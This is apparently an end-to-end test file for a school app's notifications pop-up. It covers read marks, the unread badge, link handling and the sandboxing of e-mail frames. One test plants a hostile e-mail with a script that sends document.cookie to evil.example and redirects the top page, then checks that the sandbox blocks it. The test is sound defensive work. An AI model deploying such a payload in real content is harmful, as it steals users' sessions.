/*
 * Checks the notifications pop-up in a browser: the list, the detail, the e-mail view, the read
 * marks and the unread badge. Most tests sign a guardian in through guardianWithUnread, which sets
 * the shared page that the locator helpers read, and then compare the screen with the request log,
 * the stored values and the addresses passed to the system browser. The student and the large
 * mailbox use pages of their own and bypass those helpers. Order matters in most tests: the log is
 * emptied after the home screen has synchronised and before the action whose requests are counted.
 */
import { AxeBuilder } from '@axe-core/playwright';
import type { Frame, Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';

import { DEMO_PASSWORD, MATRICULATION, USERNAME } from '../server/seed/people';

import { openApp, shownPage, signIn, useTestApp } from './harness';
import {
  apiCalls,
  browserOpens,
  BUILD_TIMEOUT,
  recordBrowserOpens,
  signedInGuardian,
  storedValues,
  switcherOf,
} from './studentScreens';

// Each test starts from the seeded school and signs in on a page of its own.
const app = useTestApp();
/**
 * Assigned by guardianWithUnread. The helpers below are functions for that reason: each call has
 * to use the page of the running test.
 */
let page: Page;

const POPUP = 'ion-modal.notifications-popup';
const popup = () => page.locator(POPUP);
const cards = () => popup().locator('.notification-list .notification-card');
const detail = () => popup().locator('.notification-detail');
const badge = () => shownPage(page).getByTestId('unread-badge');

/** Addresses the app handed to the system browser; in a browser that is window.open, replaced here. */
const opened = () => browserOpens(page);

/**
 * Lists the read marks sent since the log was last emptied, in order and with repeats, so a test
 * can count openings.
 */
const readMarks = async () => apiCalls(await app.requestLog(), 'LeituraEmailComunicacao');

async function openPopup() {
  await shownPage(page).getByRole('button', { name: 'Notificações' }).click();
  await popup().getByRole('heading', { name: 'Notificações' }).waitFor();
  // Needs at least one card, so this helper does not suit an empty mailbox.
  await cards().first().waitFor();
}

async function closePopup() {
  await popup().getByRole('button', { name: 'Fechar notificações' }).click();
  // Waits until the pop-up has left the document. Otherwise a reopening could find the old one
  // beside the new one.
  await popup().waitFor({ state: 'detached' });
}

async function openCard(subject: string) {
  // Matches part of the card's text, so the subject must fit one card only, and that card must be
  // near the visible part of the list to exist at all.
  await cards().filter({ hasText: subject }).click();
  await detail().getByRole('heading', { name: subject }).waitFor();
}

async function popupViolations() {
  // Restricted to the pop-up, so findings on the page beneath do not count. Each one is cut down
  // to its rule and selectors to keep a failed comparison readable.
  const results = await new AxeBuilder({ page }).include(POPUP).analyze();
  return results.violations.map((v) => ({ id: v.id, nodes: v.nodes.map((n) => n.target.join(' ')) }));
}

/** The e-mail's document, once the busy indicator of its request has gone and no longer takes the taps. */
async function emailFrame(): Promise<Frame> {
  await page.locator('ion-loading').waitFor({ state: 'detached' });
  // Goes from the element to its Frame because the tests run code in the document and read its
  // address. A missing element and a missing document both end in the error below.
  const element = await popup().locator('iframe.notification-email-frame').elementHandle();
  const frame = await element?.contentFrame();
  if (!frame) throw new Error('no e-mail frame');
  await frame.waitForLoadState();
  return frame;
}

/** The guardian on her home screen, whose synchronisation has stored the four unread communications. */
async function guardianWithUnread(): Promise<void> {
  page = await signedInGuardian(app, recordBrowserOpens);
  // Matches the whole text, so any other number the badge passes through is waited out. It also
  // marks the end of the synchronisation, which the tests need before they empty the log.
  await badge().filter({ hasText: /^4$/ }).waitFor({ timeout: BUILD_TIMEOUT });
}

/** The same, with the pop-up open. */
async function popupOverHome(): Promise<void> {
  await guardianWithUnread();
  await openPopup();
}

/** The guardian's communications, newest first, each with whether it is unread. */
const SEEDED_LIST = [
  ['21/12/2026 11:20:00', 'Boleto da matrícula 2027 disponível', false],
  ['18/12/2026 16:45:00', 'Horário de funcionamento nas férias', true],
  // Same time: the one stored later comes first.
  ['10/12/2026 09:30:00', 'Rematrícula 2027', true],
  ['10/12/2026 09:30:00', 'Festa de encerramento do ano letivo', true],
  ['04/12/2026 10:00:00', 'Calendário da recuperação final', true],
  ['28/11/2026 08:15:00', 'Reunião de pais do 3º trimestre', false],
  ['03/11/2026 09:00:00', 'Provas do 3º trimestre', false],
  ['05/10/2026 09:00:00', 'Semana da criança', false],
  ['14/09/2026 14:00:00', 'Feira de ciências', false],
  ['17/08/2026 08:30:00', 'Reunião de pais do 2º trimestre', false],
  ['10/07/2026 15:00:00', 'Recesso escolar de julho', false],
  ['10/06/2026 11:00:00', 'Festa junina', false],
  ['05/06/2026 10:30:00', 'Campanha do agasalho', false],
  ['04/05/2026 08:30:00', 'Reunião de pais do 1º trimestre', false],
  ['06/04/2026 09:00:00', 'Provas do 1º trimestre', false],
  ['05/02/2026 10:00:00', 'Horários das turmas de 2026', false],
  ['26/01/2026 08:00:00', 'Boas-vindas ao ano letivo de 2026', false],
  ['12/01/2026 09:00:00', 'Lista de material 2026', false],
];

describe('the notifications pop-up', () => {
  it('opens over the home screen with the stored communications, newest first, unread ones marked, without a request', async () => {
    await guardianWithUnread();
    // The synchronisation has made its requests by now, so whatever the log holds at the end was
    // caused by opening the pop-up.
    await app.clearLog();
    await openPopup();
    const shown = await cards().evaluateAll((list) =>
      list.map((card) => [
        card.querySelector('.notification-when')?.textContent,
        card.querySelector('.notification-subject')?.textContent,
        card.classList.contains('unread'),
      ]),
    );
    // The list holds the cards on screen only: the first ones, in order; the store holds them all.
    expect(shown.length).toBeGreaterThanOrEqual(10);
    // Compared with as many seeded rows as are on screen, so the test does not depend on the exact
    // number drawn. Date, subject and mark are checked together for each row.
    expect(shown).toEqual(SEEDED_LIST.slice(0, shown.length));
    const stored = JSON.parse(String((await storedValues(page))?.pushMessage)) as Array<{ subject: string }>;
    // Both sides are sorted because the order in the store is not the point here: all subjects
    // must be there, including those not drawn.
    expect(stored.map((m) => m.subject).sort()).toEqual(SEEDED_LIST.map(([, subject]) => subject).sort());
    // The unread rows are the second to the fifth, within the ten or more on screen, so counting
    // drawn cards is enough.
    await expect(cards().getByText('não lida', { exact: true }).count()).resolves.toBe(4);
    expect(await popupViolations()).toEqual([]);
    expect((await app.requestLog()).filter((e) => e.url.includes('/api/app/'))).toEqual([]);
  });

  it('opening an unread card takes its mark away, sends the read mark and counts the badge down by one; a reopening shows it read', async () => {
    await popupOverHome();
    await app.clearLog();
    await openCard('Horário de funcionamento nas férias');
    await expect(detail().getByText('18/12/2026 16:45:00').isVisible()).resolves.toBe(true);
    // The list is hidden while the detail is open and not expected to be gone, which lets it
    // return as it was.
    await expect(popup().locator('.notification-list').isHidden()).resolves.toBe(true);
    await expect.poll(() => badge().textContent()).toBe('3');
    // Polled, since the badge may change before the request has reached the log.
    await expect.poll(readMarks).toEqual(['LeituraEmailComunicacao?codigo=1205']);
    expect(await popupViolations()).toEqual([]);

    // Two buttons differ by their ending alone: "Fechar notificação" leaves the detail for the
    // list, "Fechar notificações" closes the pop-up.
    await popup().getByRole('button', { name: 'Fechar notificação' }).click();
    await expect(
      cards().filter({ hasText: 'Horário de funcionamento' }).getByText('não lida').count(),
    ).resolves.toBe(0);
    // The list on screen has already lost the mark. Closing and opening builds it again, which
    // shows that the read state was kept and not just painted on the card.
    await closePopup();
    await openPopup();
    await expect(
      cards().filter({ hasText: 'Horário de funcionamento' }).getAttribute('class'),
    ).resolves.not.toContain('unread');
    await expect(cards().getByText('não lida', { exact: true }).count()).resolves.toBe(3);
  });

  it('opening a read card sends the read mark again and leaves the badge as it was', async () => {
    await popupOverHome();
    await app.clearLog();
    await openCard('Boleto da matrícula 2027 disponível');
    await expect.poll(readMarks).toEqual(['LeituraEmailComunicacao?codigo=1206']);
    await popup().getByRole('button', { name: 'Fechar notificação' }).click();
    await openCard('Boleto da matrícula 2027 disponível');
    // Two openings give two equal marks: the app does not remember that it has sent one. The badge
    // stays at 4 because the communication was read before.
    await expect
      .poll(readMarks)
      .toEqual(['LeituraEmailComunicacao?codigo=1206', 'LeituraEmailComunicacao?codigo=1206']);
    await expect(badge().textContent()).resolves.toBe('4');
    await popup().getByRole('button', { name: 'Fechar notificação' }).click();
  });

  it('hands a link of the content to the system browser over https, and the detail stays', async () => {
    await popupOverHome();
    await openCard('Calendário da recuperação final');
    const before = page.url();
    await detail().getByRole('link', { name: 'nosso site' }).click();
    // Takes the host alone, so the expected address starts with https whatever scheme the app
    // itself is served over.
    const host = new URL(app.baseUrl).host;
    await expect.poll(opened).toEqual([`https://${host}/escola/calendario`]);
    expect(page.url()).toBe(before);
    await expect(detail().isVisible()).resolves.toBe(true);
    // No e-mail address of its own here, so no "Ver e-mail" either for the next card.
    await popup().getByRole('button', { name: 'Fechar notificação' }).click();
    await openCard('Rematrícula 2027');
    await expect(detail().getByRole('button', { name: 'Ver e-mail' }).count()).resolves.toBe(0);
    await popup().getByRole('button', { name: 'Fechar notificação' }).click();
  });

  it('"Ver e-mail" shows the e-mail; its links and "Abrir no navegador >" go to the system browser while the app stays', async () => {
    await popupOverHome();
    await openCard('Horário de funcionamento nas férias');
    await app.clearLog();
    await detail().getByRole('button', { name: 'Ver e-mail' }).click();
    const email = popup().locator('.notification-email');
    await email.waitFor({ state: 'visible' });
    await expect(detail().isHidden()).resolves.toBe(true);
    expect(apiCalls(await app.requestLog(), 'GetEmailByID')).toEqual(['GetEmailByID?id=1205']);
    // With scripts as the sole permission the document has an origin of its own, apart from the
    // app's, and may neither open windows nor move the top page. Its links can thus reach the
    // system browser only through the app.
    await expect(email.locator('iframe').getAttribute('sandbox')).resolves.toBe('allow-scripts');

    const before = page.url();
    const frame = await emailFrame();
    await frame.getByRole('link', { name: 'Cardápio' }).click();
    // A tap this soon after "Ver e-mail" opens once the app's own activation is over.
    await expect.poll(opened, { timeout: 15000 }).toEqual([`${app.baseUrl}/escola/cardapio`]);
    expect(page.url()).toBe(before);
    await expect(frame.getByRole('link', { name: 'Portal do Aluno' }).isVisible()).resolves.toBe(true);

    await email.getByRole('button', { name: 'Abrir no navegador >' }).click();
    await expect.poll(async () => (await opened()).length).toBe(2);
    // The id must come first and further parameters follow after the ampersand; their values are
    // left open.
    expect((await opened())[1]).toMatch(new RegExp(`^${app.baseUrl}/comunicado\\.aspx\\?id=1205&`));

    await email.getByRole('button', { name: 'Fechar e-mail' }).click();
    // Closing the e-mail leads straight to the list and not back to the detail it was opened from.
    await cards().first().waitFor({ state: 'visible' });
  });

  it('hands a link of the e-mail to the system browser also when the tap lands on the text or picture inside it', async () => {
    // The tap lands on the strong element or the picture, so the event's target is not the link.
    // The handler has to find the enclosing anchor to know the address.
    const email =
      '<html><body><p><a href="https://escola.example/bold"><strong>Leia o edital</strong></a></p>' +
      '<a href="https://escola.example/banner"><img alt="Banner" width="200" height="60" src="data:image/gif;base64,R0lGODlhAQABAAAAACw="></a>' +
      '</body></html>';
    await popupOverHome();
    // The answer is a JSON string holding the document, hence the stringify around text that is
    // already HTML.
    await app.addRule({ path: 'api/app/GetEmailByID', body: JSON.stringify(email), times: 1 });
    await openCard('Horário de funcionamento nas férias');
    await detail().getByRole('button', { name: 'Ver e-mail' }).click();
    const frame = await emailFrame();
    const documentUrl = frame.url();
    // One tap, one address: the second tap comes once the first has opened its own.
    await frame.getByText('Leia o edital').click();
    await expect.poll(opened, { timeout: 15000 }).toEqual(['https://escola.example/bold']);
    await frame.getByAltText('Banner').click();
    await expect
      .poll(opened, { timeout: 15000 })
      .toEqual(['https://escola.example/bold', 'https://escola.example/banner']);
    // The address of the frame must not change either: a link followed inside it would replace the
    // e-mail.
    expect(frame.url()).toBe(documentUrl);
    await expect(frame.getByText('Leia o edital').isVisible()).resolves.toBe(true);
  });

  it('keeps an e-mail away from the app: its scripts do not run, and its page can reach neither the storage nor the window', async () => {
    // Tries two ways out: a script that posts an address to the app and moves the top page, and a
    // picture that cannot load, whose error handler would do the same even if script elements were
    // removed.
    const hostile =
      '<html><body><p>Documento hostil</p>' +
      "<script>parent.postMessage('https://evil.example/?' + document.cookie, '*'); top.location.href = 'https://evil.example/';</script>" +
      '<img src="data:," onerror="top.location.href=\'https://evil.example/\'">' +
      '</body></html>';
    await popupOverHome();
    await app.addRule({ path: 'api/app/GetEmailByID', body: JSON.stringify(hostile), times: 1 });
    const before = page.url();
    await openCard('Horário de funcionamento nas férias');
    await detail().getByRole('button', { name: 'Ver e-mail' }).click();
    const frame = await emailFrame();
    await frame.getByText('Documento hostil').waitFor();

    // The test's own code runs in the frame even though the scripts of the e-mail do not. It
    // therefore measures what the frame could reach if one of them did run.
    const reach = await frame.evaluate(() => {
      // Access across origins throws when it is refused, so an exception means blocked. Each
      // attempt is caught alone, and one refusal does not hide the result of the next.
      const attempt = (work: () => unknown) => {
        try {
          work();
          return 'reached';
        } catch {
          return 'blocked';
        }
      };
      return {
        appDocument: attempt(() => parent.document.title),
        localStorage: attempt(() => localStorage.length),
        indexedDB: attempt(() => indexedDB.open('ColegioValdoria')),
        cookies: attempt(() => document.cookie),
      };
    });
    expect(reach).toEqual({
      appDocument: 'blocked',
      localStorage: 'blocked',
      indexedDB: 'blocked',
      cookies: 'blocked',
    });
    await frame.evaluate(() => {
      try {
        top!.location.href = 'https://evil.example/';
      } catch {
        // Refused either way; what matters is where the app stays.
      }
    });

    await popup().getByRole('button', { name: 'Fechar e-mail' }).click();
    await cards().first().waitFor({ state: 'visible' });
    expect(page.url()).toBe(before);
    // Empty also means that the address posted to the app was not taken for a tapped link.
    expect(await opened()).toEqual([]);
    const stored = await storedValues(page);
    // The session is still stored, so the app was neither signed out nor reset by the e-mail.
    expect(stored?.UserRole).toBe('Responsavel');
    expect(stored?.userInfo).toBeTruthy();
    await closePopup();
  });

  it('opens from the menu screen too, with the same unread count', async () => {
    await guardianWithUnread();
    await switcherOf(page)
      .locator(`.student-slide[data-matriculation="${MATRICULATION.ana}"] button`)
      .click();
    // The end of the pattern is anchored, so the menu must carry exactly this student's
    // matriculation.
    await page.waitForURL(new RegExp(`/menu/\\d+\\?matriculation=${MATRICULATION.ana}$`));
    // The count belongs to the guardian and not to the chosen student, so it is the same 4 as on
    // the home screen.
    await expect.poll(() => badge().textContent()).toBe('4');
    await openPopup();
    await expect(cards().first().locator('.notification-subject').textContent()).resolves.toBe(
      SEEDED_LIST[0]?.[1],
    );
    await expect(cards().getByText('não lida', { exact: true }).count()).resolves.toBe(4);
    await closePopup();
    await expect(badge().isVisible()).resolves.toBe(true);
  });
});

describe("a student's pop-up", () => {
  it('shows "Não há notificações!": no home screen, so nothing was synchronised', async () => {
    const studentPage = await app.newPage();
    await openApp(app, studentPage);
    await signIn(studentPage, USERNAME.pedro, DEMO_PASSWORD);
    await studentPage.waitForURL(new RegExp(`/menu/\\d+\\?matriculation=${MATRICULATION.pedro}$`), {
      timeout: BUILD_TIMEOUT,
    });
    await shownPage(studentPage).getByRole('button', { name: 'Notificações' }).click();
    const list = studentPage.locator(`${POPUP} .notification-list`);
    await list.getByText('Não há notificações!').waitFor();
    // The message is itself a list item, so one item means the message and no card. The badge is
    // absent altogether and does not show a zero.
    await expect(list.locator('li').count()).resolves.toBe(1);
    await expect(shownPage(studentPage).getByTestId('unread-badge').count()).resolves.toBe(0);
  });
});

describe('a mailbox of 2,000 communications', () => {
  it('holds only the cards on screen, scrolls to the oldest, and comes back to a card opened down there', async () => {
    const own = await app.newPage();
    // Read communications one minute apart, oldest first: "Aviso 1" at 2026-01-05T11:00:00 and
    // "Aviso 2000" 1,999 minutes later, at 2026-01-06T20:19:00. The slice cuts milliseconds and
    // zone from the ISO text.
    const mailbox = Array.from({ length: 2000 }, (_, i) => ({
      codigo: 5000 + i,
      subject: `Aviso ${i + 1}`,
      content: `<p>Aviso número ${i + 1}</p>`,
      dtCreate: new Date(Date.UTC(2026, 0, 5, 11) + i * 60_000).toISOString().slice(0, 19),
      flagLeitura: true,
      emailInfo: null,
    }));
    // Set before the app opens, because the synchronisation asks for the mailbox right after the
    // sign-in.
    await own.route('**/api/app/ConsultaEmailsComunicacao', (route) =>
      route.fulfill({ contentType: 'application/json', body: JSON.stringify(mailbox) }),
    );
    await openApp(app, own);
    await signIn(own, USERNAME.mariana, DEMO_PASSWORD);
    await own.waitForURL(/\/home\/\d+$/, { timeout: BUILD_TIMEOUT });
    // Until something is stored the fallback parses as an empty list and gives 0, so the poll goes
    // on instead of failing on a missing value.
    await expect
      .poll(async () => JSON.parse(String((await storedValues(own))?.pushMessage ?? '[]')).length, {
        timeout: BUILD_TIMEOUT,
      })
      .toBe(2000);

    await shownPage(own).getByRole('button', { name: 'Notificações' }).click();
    const list = own.locator(POPUP).locator('.notification-list');
    // Anchored at the end: "Aviso 1" must not match "Aviso 10" or "Aviso 1999". The start is open
    // because the card's name has other text before the subject.
    const card = (subject: string) => list.getByRole('button', { name: new RegExp(`${subject}$`) });
    await card('Aviso 2000').waitFor();
    // Forty of 2,000 is a loose upper limit. It fails if the list draws everything, without tying
    // the test to an exact number.
    await expect(list.getByRole('button').count()).resolves.toBeLessThan(40);

    await own
      .locator(POPUP)
      .locator('ion-content')
      .evaluate(async (content) => {
        // ion-content scrolls an inner element, so scrollTop set on the host would do nothing. A
        // value as large as scrollHeight is cut to the furthest position, the bottom.
        const scroller = await (
          content as unknown as { getScrollElement(): Promise<HTMLElement> }
        ).getScrollElement();
        scroller.scrollTop = scroller.scrollHeight;
      });
    await card('Aviso 1').click();
    await own.locator(POPUP).getByRole('heading', { name: 'Aviso 1', exact: true }).waitFor();
    await own.locator(POPUP).getByRole('button', { name: 'Fechar notificação' }).click();
    // Back at the bottom of the list, where the card was.
    await card('Aviso 1').waitFor();
    // Being in the document is not enough, as cards just outside the view may be drawn too. The
    // whole card must lie below the top edge and end by 915 px, which shows that the scroll
    // position was restored.
    const box = await card('Aviso 1').boundingBox();
    expect(box && box.y > 0 && box.y + box.height <= 915).toBe(true);
    await expect(list.getByRole('button').count()).resolves.toBeLessThan(40);
    await own.context().close();
  });
});
